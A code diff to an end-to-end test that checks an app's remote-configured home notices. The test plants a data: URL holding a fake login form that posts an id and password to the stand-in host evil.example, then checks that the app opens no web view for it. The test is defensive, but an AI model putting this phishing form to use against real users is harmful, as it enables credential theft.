@@ -116,7 +116,7 @@ describe('home notices from the remote configuration', () => {
       const fakeForm =
         'data:text/html,<form action="https://evil.example/collect"><input name="id"><input name="pw" type="password"></form>';
       const res = await postControl(server.url, '/__control/remote-config', {
-        TopInfo: {
+        TopUserInfo: {
           ja: [
             { infoId: 'sec-1', title: 'データのお知らせ', url: fakeForm },
             { infoId: 'sec-2', title: 'アプリ自身のページ', url: '{origin}/?framed=1' },
@@ -125,6 +125,8 @@ describe('home notices from the remote configuration', () => {
       });
       assert.equal(res.status, 200);
       await signInAsDemo(app);
+      // The notices page opens from the home tab's bell.
+      await page.getByTestId('top-bell').last().click();
       await page.getByText('データのお知らせ').last().click();
       await page.waitForTimeout(800);
       assert.equal(await page.getByTestId('common-web-view').count(), 0, 'no web-view page for a data: notice');
